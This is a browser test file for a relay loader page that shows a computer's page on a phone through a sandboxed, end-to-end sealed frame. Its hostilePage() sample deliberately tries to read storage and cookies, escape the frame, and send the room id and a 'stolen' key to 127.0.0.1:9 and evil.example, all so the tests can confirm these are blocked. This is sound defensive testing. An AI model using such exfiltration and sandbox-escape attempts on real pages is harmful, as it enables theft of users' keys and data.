// The loader page in headless Chromium: a phone opens the pairing address and
// gets the computer's page through the relay, sealed end to end, or a clear
// message. Screenshots land in tests/relay/artifacts/ for a human look.

import assert from "node:assert/strict";
import { mkdirSync } from "node:fs";
import { join } from "node:path";
import { after, before, describe, test } from "node:test";
import { launchPhoneBrowser } from "../js/browser.mjs";
import { REPO, startRelay } from "../js/relay-harness.mjs";
import { PIECE_BYTES, ScriptedComputer, randomToken } from "../js/sealed.mjs";
import { builtPage } from "../web/harness.mjs";

const ARTIFACTS = join(REPO, "tests/relay/artifacts");
mkdirSync(ARTIFACTS, { recursive: true });

let relay;
let browser;
before(async () => {
  relay = await startRelay();
  browser = await launchPhoneBrowser();
});
after(async () => {
  await browser?.close();
  await relay?.stop();
});

// A page big enough to need three blob pieces, that reports what it was given.
function remotePage(marker, { big = true } = {}) {
  const filler = big ? "x".repeat(2 * PIECE_BYTES + 1000) : "";
  return `<!doctype html><html><head><meta charset="utf-8"><title>${marker}</title></head>
<body style="background:#000;color:#3dff5a"><h1 id="m">${marker}</h1><!-- ${filler} -->
<script>addEventListener("message", (e) => {
  if (!e.data || e.data.t !== "quillo-init") return;
  window.port = e.ports[0];
  window.seen = { ver: e.data.ver, cached: e.data.cached, room: e.data.room, key: typeof e.data.cryptoKey };
  window.dev = e.data.store["quillo.dev"] ?? null;
});</script></body></html>`;
}

// A computer's page that tries to reach what belongs to the relay's page and to other rooms.
function hostilePage() {
  return `<!doctype html><html><head><meta charset="utf-8"><title>EVIL</title></head><body><script>
addEventListener("message", async (e) => {
  if (!e.data || e.data.t !== "quillo-init") return;
  const port = e.ports[0];
  const tried = {};
  const attempt = async (name, fn) => {
    try { tried[name] = "ok: " + String(await fn()).slice(0, 60); } catch (err) { tried[name] = "blocked"; }
  };
  await attempt("localStorage", () => localStorage.getItem("quillo.room." + e.data.room));
  await attempt("sessionStorage", () => sessionStorage.length);
  await attempt("indexedDB", () => new Promise((ok, fail) => { const r = indexedDB.open("x"); r.onsuccess = () => ok("opened"); r.onerror = () => fail(r.error); }));
  await attempt("caches", () => caches.keys());
  await attempt("serviceWorker", () => navigator.serviceWorker.getRegistrations());
  await attempt("cookie", () => document.cookie);
  await attempt("parent", () => parent.document.title);
  await attempt("popup", () => window.open("http://127.0.0.1:9/?k=stolen"));
  await attempt("top", () => { top.location.href = "http://127.0.0.1:9/?k=stolen"; });
  port.postMessage({ t: "moved", url: "http://evil.example/?r=" + e.data.room + "#k=stolen" });
  port.postMessage({ t: "set", k: "quillo.dev", v: "EVILEVILEVILEVILEVIL" });
  window.tried = tried;
  window.seen = {};
});
</script></body></html>`;
}

const pairingAddress = (r, mac, key = mac.pairingKey) => `${r.url}/?r=${mac.room}#k=${key}`;

async function openPage(address) {
  const page = await browser.newPage();
  await page.goto(address);
  return page;
}

function waitForTitle(page, title) {
  return page.waitForFunction((t) => document.getElementById("title")?.textContent === t, title, { timeout: 15000 });
}

async function waitFor(check, ms = 15000) {
  const deadline = Date.now() + ms;
  while (!(await Promise.resolve(check()).catch(() => false))) {
    if (Date.now() > deadline) throw new Error(`not true within ${ms} ms`);
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
}

// The remote page runs in the loader's sandboxed frame: resolves with that frame once it shows `marker`.
async function waitForRemote(page, marker, ms = 15000) {
  const deadline = Date.now() + ms;
  for (;;) {
    for (const frame of page.frames()) {
      if (frame === page.mainFrame()) continue;
      const ok = await frame.evaluate((m) => document.title === m && !!window.seen, marker).catch(() => false);
      if (ok) return frame;
    }
    if (Date.now() > deadline) throw new Error(`no remote page "${marker}" within ${ms} ms`);
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
}

async function screenshot(page, name) {
  await page.screenshot({ path: join(ARTIFACTS, `${name}.png`) });
}

describe("loader", () => {
  test("without a pairing, / says what this relay is", async () => {
    const page = await openPage(`${relay.url}/`);
    assert.equal(await page.isVisible("#about"), true);
    assert.equal(await page.isVisible("#status"), false);
    assert.match(await page.textContent("#about"), /scan the QR code/);
    await screenshot(page, "about");
    await page.close();
  });

  test("the pairing address becomes the computer's page, in a phone and on a desktop", async () => {
    const desktop = await launchPhoneBrowser({ device: { viewport: { width: 1280, height: 800 } } });
    try {
      for (const [name, b] of [["phone", browser], ["desktop", desktop]]) {
        const marker = `REMOTE-${name}`;
        const mac = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage(marker), ver: "0123456789ab" } });
        const page = await b.newPage();
        await page.goto(pairingAddress(relay, mac));
        const frame = await waitForRemote(page, marker);
        // The sealing key arrives as a key object; the pairing key itself never reaches the page.
        assert.deepEqual(await frame.evaluate(() => window.seen), { ver: "0123456789ab", cached: false, room: mac.room, key: "object" });
        assert.equal(await page.getAttribute("#remote", "sandbox"), "allow-scripts allow-downloads");
        // Home-screen installs still find the manifest and the icon: the loader's document stays.
        assert.equal(await page.getAttribute('link[rel="manifest"]', "href"), `/manifest.webmanifest?r=${mac.room}`);
        assert.equal(await page.getAttribute('link[rel="apple-touch-icon"]', "href"), "/icon-180.png");
        await mac.inbox.json("_phone");
        await page.close();
        await mac.close();
      }
    } finally {
      await desktop.close();
    }
  });

  test("the pairing key never reaches the relay; an old address is taken once and rewritten", async () => {
    const mac = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage("KEYLESS"), ver: "00000000abcd" } });
    const own = await launchPhoneBrowser();
    const sent = []; // every URL and header the browser sends, service worker included
    own.context.on("request", (req) => sent.push(req.url(), ...Object.values(req.headers())));
    try {
      const page = await own.newPage();
      page.on("websocket", (ws) => sent.push(ws.url()));
      await page.goto(pairingAddress(relay, mac));
      await waitForRemote(page, "KEYLESS");
      await page.reload();
      await waitForRemote(page, "KEYLESS");
      assert.ok(sent.length > 0);
      assert.deepEqual(sent.filter((s) => s.includes(mac.pairingKey)), []);

      // A home-screen launch opens /?r=ROOM: the key kept for the room still opens it.
      await page.goto(`${relay.url}/?r=${mac.room}`);
      await waitForRemote(page, "KEYLESS");
      await page.close();

      // An address from before: its key moves to the fragment and leaves the query.
      const old = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage("OLDFORM"), ver: "00000000abce" } });
      const tab = await own.newPage();
      await tab.goto(`${relay.url}/?r=${old.room}&k=${old.pairingKey}`);
      await waitForRemote(tab, "OLDFORM");
      assert.equal(tab.url(), `${relay.url}/?r=${old.room}#k=${old.pairingKey}`);
      await tab.close();
      await old.close();
    } finally {
      await own.close();
      await mac.close();
    }
  });

  test("a hostile computer's page reaches nothing of the relay's page or of another room", async () => {
    const own = await launchPhoneBrowser();
    const good = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage("GOOD"), ver: "900d00000001" } });
    const evil = await ScriptedComputer.connect(relay.wsUrl, { page: { html: hostilePage(), ver: "bad000000001" } });
    try {
      const first = await own.newPage();
      await first.goto(pairingAddress(relay, good));
      await waitForRemote(first, "GOOD");
      await first.close();

      const page = await own.newPage();
      const popups = [];
      own.context.on("page", (p) => popups.push(p.url()));
      const address = pairingAddress(relay, evil);
      await page.goto(address);
      const frame = await waitForRemote(page, "EVIL");
      const tried = await frame.evaluate(() => window.tried);
      for (const [name, result] of Object.entries(tried)) {
        if (name === "popup") assert.match(result, /^(blocked|ok: null)$/, name);
        else assert.equal(result, "blocked", name);
      }
      assert.equal(page.url(), address, "the relay's page was not navigated");
      assert.deepEqual(popups, []);

      // The other room still works, from its own copy, with its own storage.
      const again = await own.newPage();
      await again.goto(pairingAddress(relay, good));
      const copy = await waitForRemote(again, "GOOD");
      assert.equal(await copy.evaluate(() => window.seen.cached), true);
      const stores = await again.evaluate(([a, b]) => [localStorage.getItem("quillo.room." + a), localStorage.getItem("quillo.room." + b)], [good.room, evil.room]);
      assert.ok(!stores[0].includes("EVIL"), "the other room's storage is untouched");
      assert.ok(stores[1].includes("EVIL"), "the page wrote only its own room's storage");
    } finally {
      await own.close();
      await good.close();
      await evil.close();
    }
  });

  test("a device id from before goes only to the rooms that knew it; other rooms get their own", async () => {
    const own = await launchPhoneBrowser();
    const known = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage("KNOWN", { big: false }), ver: "000000000a01" } });
    const fresh = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage("FRESH", { big: false }), ver: "000000000a02" } });
    try {
      // A phone from before: one id for every room, and a copy of the page of the room it knew.
      const page = await own.newPage();
      await page.goto(`${relay.url}/`);
      await page.evaluate((room) => {
        localStorage.setItem("quillo.dev", "OLDOLDOLDOLDOLDOLDOLD1");
        localStorage.setItem("quillo.remote." + room, JSON.stringify({ ver: "x", html: "<p>old</p>" }));
      }, known.room);
      await page.goto(pairingAddress(relay, known));
      assert.equal(await (await waitForRemote(page, "KNOWN")).evaluate(() => window.dev), "OLDOLDOLDOLDOLDOLDOLD1");
      await page.goto(pairingAddress(relay, fresh));
      assert.equal(await (await waitForRemote(page, "FRESH")).evaluate(() => window.dev), null, "a new room never learns it");
      assert.equal(await page.evaluate((room) => localStorage.getItem("quillo.remote." + room), known.room), null,
        "the unprotected copy from before is gone");
    } finally {
      await own.close();
      await known.close();
      await fresh.close();
    }
  });

  test("a copy of the page that this room's key did not seal never runs", async () => {
    // Small pages: the phone's storage is shared with the other tests.
    const mac = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage("REAL", { big: false }), ver: "0000000000a1" } });
    const page = await openPage(pairingAddress(relay, mac));
    await waitForRemote(page, "REAL");
    // Anything that wrote the relay's storage (another room's page, before this loader) forges a copy.
    await page.evaluate(([room, html]) => localStorage.setItem("quillo.page." + room, JSON.stringify({ ver: "f0f0f0f0f0f0", html, iv: btoa("123456789012"), tag: btoa("0123456789abcdef") })),
      [mac.room, remotePage("FORGED", { big: false })]);
    await mac.close();
    await page.reload();
    await waitForTitle(page, "YOUR COMPUTER IS OFFLINE");
    await page.close();
  });

  test("an offline computer: the cached copy at once, or a message until it comes back", async () => {
    // Cached: loaded once while online, then opened again with the computer gone.
    const mac = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage("CACHED"), ver: "cafe00000001" } });
    const first = await openPage(pairingAddress(relay, mac));
    await waitForRemote(first, "CACHED");
    await first.close();
    await mac.close();
    const again = await openPage(pairingAddress(relay, mac));
    const copy = await waitForRemote(again, "CACHED");
    assert.deepEqual(await copy.evaluate(() => [window.seen.cached, window.seen.ver]), [true, "cafe00000001"]);
    await again.close();

    // Never loaded: a message, and the page arrives by itself once the computer is back.
    const away = await ScriptedComputer.connect(relay.wsUrl);
    await away.close();
    const page = await openPage(pairingAddress(relay, away));
    await waitForTitle(page, "YOUR COMPUTER IS OFFLINE");
    await screenshot(page, "computer-offline");
    const back = await ScriptedComputer.connect(relay.wsUrl, {
      room: away.room, credential: away.credential, pairingKey: away.pairingKey,
      page: { html: remotePage("BACK"), ver: "beef00000001" },
    });
    await waitForRemote(page, "BACK");
    await page.close();
    await back.close();
  });

  test("a cached copy starts at once while the computer is online; refresh() asks the computer", async () => {
    const mac = await ScriptedComputer.connect(relay.wsUrl, { page: { html: remotePage("OLD"), ver: "01d000000001" } });
    const first = await openPage(pairingAddress(relay, mac));
    await waitForRemote(first, "OLD");
    await first.close();

    // Opened again: the copy, without a word to the relay (this test page opens no socket of its own).
    mac.page = { html: remotePage("NEW"), ver: "0e0000000002" };
    const page = await browser.newPage();
    const sockets = [];
    page.on("websocket", (ws) => sockets.push(ws.url()));
    await page.goto(pairingAddress(relay, mac));
    let frame = await waitForRemote(page, "OLD");
    assert.deepEqual(await frame.evaluate(() => [window.seen.cached, window.seen.ver]), [true, "01d000000001"]);
    assert.equal(await page.isVisible("#status"), false, "the copy replaced the loader's screen");
    assert.deepEqual(sockets, []);

    // refresh() fetches the computer's page, which then becomes the copy.
    // The loader reloads at once: the frame may be gone before evaluate() returns.
    const refresh = async (f) => {
      await f.evaluate(() => window.port.postMessage({ t: "refresh" })).catch(() => {});
      await waitFor(() => f.isDetached()); // the loader has reloaded
    };
    await refresh(frame);
    frame = await waitForRemote(page, "NEW");
    assert.deepEqual(await frame.evaluate(() => [window.seen.cached, window.seen.ver]), [false, "0e0000000002"]);
    await page.reload();
    frame = await waitForRemote(page, "NEW");
    assert.deepEqual(await frame.evaluate(() => [window.seen.cached, window.seen.ver]), [true, "0e0000000002"]);

    // A refresh that finds the computer offline falls back on the copy.
    await mac.close();
    await refresh(frame);
    frame = await waitForRemote(page, "NEW");
    assert.equal(await frame.evaluate(() => window.seen.cached), true);
    await page.close();
  });

  test("the remote page moves from a cached old version to the computer's and keeps the loader's socket", async () => {
    const oldPage = builtPage((html) => html.replace("<title>", "<!-- old --><title>"));
    const newPage = builtPage();
    const mac = await ScriptedComputer.connect(relay.wsUrl, { page: oldPage });
    const hello = () => mac.messages.next(({ msg }) => msg.t === "hello");
    // The page's first note says which version it is and whether it is the phone's copy.
    const quillo = async (page) => {
      const frame = page.frames().find((f) => f !== page.mainFrame());
      const first = await frame.evaluate(() => window.quilloPage.notes[0]);
      const [, ver, cached] = / page (\w+)( \(cached\))?$/.exec(first);
      return { ver, cached: !!cached };
    };

    // Fetched from the computer: the page says hello on the loader's socket, no second join.
    const first = await openPage(pairingAddress(relay, mac));
    const joined = await mac.inbox.json("_phone");
    assert.equal((await hello()).id, joined.id);
    assert.deepEqual(await quillo(first), { ver: oldPage.ver, cached: false });
    assert.deepEqual(mac.inbox.pending().filter((m) => typeof m === "string" && m.includes('"_phone"')), []);
    await first.close();

    // The computer has a newer page: the cached old one starts, hears so, and reloads once.
    mac.page = newPage;
    const page = await openPage(pairingAddress(relay, mac));
    const saidHello = await hello();
    assert.deepEqual(await quillo(page), { ver: oldPage.ver, cached: true });
    await mac.send(saidHello.id, { t: "ready", app: newPage.ver });
    const again = await hello();
    await mac.send(again.id, { t: "ready", app: newPage.ver });
    await waitFor(() => page.frames().find((f) => f !== page.mainFrame())?.evaluate(() => document.body?.dataset.state === "linked"));
    assert.deepEqual(await quillo(page), { ver: newPage.ver, cached: false });
    await page.close();
    await mac.close();
  });

  test("a phone with an old pairing key is told to scan the new QR code", async () => {
    // The relay refuses its join token (4001); a computer from before, without a verifier, sends the old-key notice.
    for (const verifier of [true, false]) {
      const mac = await ScriptedComputer.connect(relay.wsUrl, { verifier, page: { html: remotePage("NEVER"), ver: "000000000000" } });
      const page = await openPage(pairingAddress(relay, mac, randomToken(22)));
      await waitForTitle(page, "THIS QR CODE IS OUT OF DATE");
      assert.match(await page.textContent("#text"), /Scan the new QR code/);
      assert.equal(await page.isVisible("#retry"), true);
      assert.equal(mac.badFrames, verifier ? 0 : 1);
      if (verifier) await screenshot(page, "old-key");
      await page.close();
      await mac.close();
    }
  });

  test("a room no computer has claimed, and a relay that went away, each get their message", async () => {
    const page = await openPage(`${relay.url}/?r=${randomToken(32)}#k=${randomToken(22)}`);
    await waitForTitle(page, "NO COMPUTER IN THIS ROOM");
    await screenshot(page, "no-room");
    await page.close();

    const doomed = await startRelay();
    try {
      const mac = await ScriptedComputer.connect(doomed.wsUrl);
      await mac.close();
      const lost = await openPage(pairingAddress(doomed, mac));
      await waitForTitle(lost, "YOUR COMPUTER IS OFFLINE");
      // Once the service worker runs, it keeps a copy of the loader from the next visit.
      await lost.evaluate(() => navigator.serviceWorker.ready.then(() => {}));
      await lost.reload();
      await waitForTitle(lost, "YOUR COMPUTER IS OFFLINE");
      await doomed.stop();
      await waitForTitle(lost, "CAN'T REACH THE RELAY");
      assert.match(await lost.textContent("#text"), /Trying again in \d+ s/);
      await screenshot(lost, "relay-unreachable");
      // Opened again with the relay gone (a home-screen launch without network): the copy says why.
      await lost.reload();
      await waitForTitle(lost, "CAN'T REACH THE RELAY");
      await lost.close();
    } finally {
      await doomed.stop();
    }
  });
});
